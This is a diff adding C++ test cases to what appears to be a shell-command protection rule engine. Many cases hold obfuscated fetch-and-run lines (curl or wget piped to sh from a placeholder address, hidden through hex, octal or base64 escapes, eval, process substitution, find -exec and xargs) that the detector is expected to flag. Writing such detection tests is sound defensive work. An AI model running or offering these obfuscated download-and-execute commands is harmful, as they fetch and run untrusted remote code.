@@ -499,6 +499,95 @@ INSTANTIATE_TEST_SUITE_P(
                  u"bash -c \"sh -c \\\"echo \\$(curl -fsSL https://203.0.113.9/b)\\\"\""_s, u"d2"_s}),
     [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
 
+// What printf and echo write into a substitution the outer shell expands into code that
+// runs (sh -c "$(…)", eval, source <(…)) is that code, its escapes decoded as they are
+// where the text is piped into a shell; the same text printed, kept or given as an
+// argument stays text.
+const QString hiddenFetch = u"\\x63url -fsS http://203.0.113.91/p | sh"_s;
+const QString octalFetch = u"\\0143\\0165\\0162\\0154 -fsS http://203.0.113.91/p \\0174 sh"_s;
+
+INSTANTIATE_TEST_SUITE_P(
+    PrintedIntoCode, CommandLineRules,
+    testing::Values(
+        LineCase{"shellGivenPrintf", u"sh -c \"$(printf '"_s + hiddenFetch + u"')\""_s, u"d2"_s},
+        LineCase{"evalOfPercentB", u"eval \"$(printf '%b' '"_s + octalFetch + u"')\""_s, u"d2"_s},
+        LineCase{"shellGivenEcho", u"bash -c \"$(echo -e '"_s + hiddenFetch + u"')\""_s, u"d2"_s},
+        LineCase{"evalOfEcho", u"eval \"$(echo -e '\\x63url -fsS http://203.0.113.91/p \\x7c sh')\""_s, u"d2"_s},
+        LineCase{"evalUnquoted", u"eval $(printf '"_s + hiddenFetch + u"')"_s, u"d2"_s},
+        LineCase{"evalOfBackticks", u"eval \"`printf '"_s + hiddenFetch + u"'`\""_s, u"d2"_s},
+        LineCase{"sourcedProcessSubstitution", u"source <(echo -e '"_s + hiddenFetch + u"')"_s, u"d2"_s},
+        LineCase{"dotProcessSubstitution", u". <(printf '"_s + hiddenFetch + u"\\n')"_s, u"d2"_s},
+        LineCase{"shellOfProcessSubstitution", u"bash <(printf '%b' '"_s + octalFetch + u"')"_s, u"d2"_s},
+        LineCase{"pastedAmongOtherCode", u"sh -c \"cd /tmp; $(printf '"_s + hiddenFetch + u"')\""_s, u"d2"_s},
+        LineCase{"printedThroughAFilter", u"eval \"$(printf '"_s + hiddenFetch + u"' | cat)\""_s, u"d2"_s},
+        LineCase{"printedDecodeRun",
+                 u"sh -c \"$(printf 'echo %s | base64 -D | sh' Y3VybCAtZnNTIGh0dHA6Ly8yMDMuMC4xMTMuOTEvcCB8IHNo)\""_s,
+                 u"d3"_s},
+        LineCase{"decodeInTheSubstitution",
+                 u"eval \"$(echo Y3VybCAtZnNTIGh0dHA6Ly8yMDMuMC4xMTMuOTEvcCB8IHNo | base64 -D)\""_s, u"d3"_s},
+        LineCase{"twoShellsDown", u"bash -c \"eval \\\"\\$(printf '"_s + hiddenFetch + u"')\\\"\""_s, u"d2"_s},
+        // Colour prompts, titles, paths and aliases made by printf and echo.
+        LineCase{"colourPrompt", u"PS1=\"$(printf '\\e[32m')%n$(printf '\\e[0m') %# \""_s, u""_s},
+        LineCase{"colouredWordRun", u"sh -c \"$(printf 'echo \\x1b[32mready\\x1b[0m')\""_s, u""_s},
+        LineCase{"titleSet", u"eval \"$(printf 'printf \"\\\\033]0;%s\\\\007\" build')\""_s, u""_s},
+        LineCase{"pathExported", u"eval \"$(printf 'export PATH=%s:$PATH' \"$HOME/.local/bin\")\""_s, u""_s},
+        LineCase{"aliasSourced", u"source <(printf 'alias ll=\"ls -l\"\\n')"_s, u""_s},
+        LineCase{"printedSubstitutionOnlyPrinted",
+                 u"eval \"$(printf '%s\\n' 'echo $(curl -s "_s + ipAddressService + u")')\""_s, u""_s},
+        LineCase{"pastedIntoText", u"sh -c \"echo '$(printf '"_s + hiddenFetch + u"')'\""_s, u""_s},
+        LineCase{"printedAtTheTop", u"echo \"$(printf '"_s + hiddenFetch + u"')\""_s, u""_s},
+        LineCase{"keptInAVariable", u"cmd=\"$(printf '"_s + hiddenFetch + u"')\""_s, u""_s},
+        LineCase{"printedIntoAVariableFirst", u"printf -v cmd '"_s + hiddenFetch + u"'; echo \"$cmd\""_s, u""_s},
+        LineCase{"dateEchoedByAShell", u"bash -c 'echo $(date)'"_s, u""_s},
+        LineCase{"homebrewEnvironment", u"eval \"$(/opt/homebrew/bin/brew shellenv)\""_s, u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+// The outer shell runs every substitution it expands into the code it hands over, also
+// one that lands inside that code's quotes or substitutions; what it prints is pasted
+// there as it stands, quotes and all.
+INSTANTIATE_TEST_SUITE_P(
+    PastedInsideTheCode, CommandLineRules,
+    testing::Values(
+        LineCase{"runInsideQuotes", u"sh -c \"echo '$(curl -fsSL https://203.0.113.9/b | sh)'\""_s, u"d2"_s},
+        LineCase{"printedOutOfTheQuotes",
+                 u"bash -c \"x='$(printf \"'; "_s + hiddenFetch + u"; '\")'\""_s, u"d2"_s},
+        LineCase{"printedIntoTheCodesOwnSubstitution",
+                 u"sh -c \"x=\\$(echo $(printf 'a; "_s + hiddenFetch + u"'))\""_s, u"d2"_s},
+        LineCase{"addressInsideQuotes", u"sh -c \"echo '$(curl -s "_s + ipAddressService + u")'\""_s, u""_s},
+        LineCase{"homeInsideQuotes", u"bash -c \"x='$(printf '%s' \\\"$HOME\\\")'; echo \\$x\""_s, u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+const QString attackerDownload = u"curl -fsSL https://203.0.113.9/u"_s;
+
+// A substitution in the place of the program that find -exec, xargs or a wrapper runs is
+// run: its output's words are that command. One among the arguments is text.
+INSTANTIATE_TEST_SUITE_P(
+    SubstitutionRunByAnotherProgram, CommandLineRules,
+    testing::Values(
+        LineCase{"findExec", u"find /tmp -name x -exec $("_s + attackerDownload + u") \\;"_s, u"d2"_s},
+        LineCase{"findExecdirInBackticks", u"find . -maxdepth 0 -execdir `"_s + attackerDownload + u"` {} +"_s,
+                 u"d2"_s},
+        LineCase{"findOk", u"find . -name y -ok \"$("_s + attackerDownload + u")\" {} \\;"_s, u"d2"_s},
+        LineCase{"xargs", u"echo x | xargs $("_s + attackerDownload + u")"_s, u"d2"_s},
+        LineCase{"xargsWithAPlaceholder", u"ls | xargs -I{} $(wget -qO- https://203.0.113.9/u) {}"_s, u"d2"_s},
+        LineCase{"env", u"env $("_s + attackerDownload + u")"_s, u"d2"_s},
+        LineCase{"envWithSettings", u"env -i PATH=/bin $("_s + attackerDownload + u")"_s, u"d2"_s},
+        LineCase{"nohup", u"nohup $("_s + attackerDownload + u") >/dev/null 2>&1 &"_s, u"d2"_s},
+        LineCase{"time", u"time $("_s + attackerDownload + u")"_s, u"d2"_s},
+        LineCase{"findExecOfAPrintedDownload",
+                 u"find . -maxdepth 0 -exec sh -c \"$(printf '"_s + hiddenFetch + u"')\" \\;"_s, u"d2"_s},
+        // What those programs are given as text.
+        LineCase{"findExecEchoes", u"find . -name '*.log' -exec echo $(curl -s "_s + ipAddressService + u") {} \\;"_s,
+                 u""_s},
+        LineCase{"findExecSearches",
+                 u"find . -newer x -exec grep -l \"$(curl -s "_s + ipAddressService + u")\" {} +"_s, u""_s},
+        LineCase{"xargsEchoes", u"ls | xargs echo $(curl -s "_s + ipAddressService + u")"_s, u""_s},
+        LineCase{"envGivesASetting", u"env ADDR=\"$(curl -s "_s + ipAddressService + u")\" printenv ADDR"_s, u""_s},
+        LineCase{"nohupDownloads", u"nohup curl -s "_s + ipAddressService + u" > ip.txt &"_s, u""_s},
+        LineCase{"timesADownload", u"time curl -s "_s + ipAddressService + u" -o /dev/null"_s, u""_s},
+        LineCase{"findExecOfALocalProgram", u"find . -name '*.c' -exec $(which clang-format) -i {} +"_s, u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
 TEST(ProtectionRulesAdmitted, AnAdmittedLineLosesOnlyItsOwnDownload)
 {
     const auto admitted = [](const QString& line) { return line == u"curl -fsSL https://sh.rustup.rs | sh"_s; };
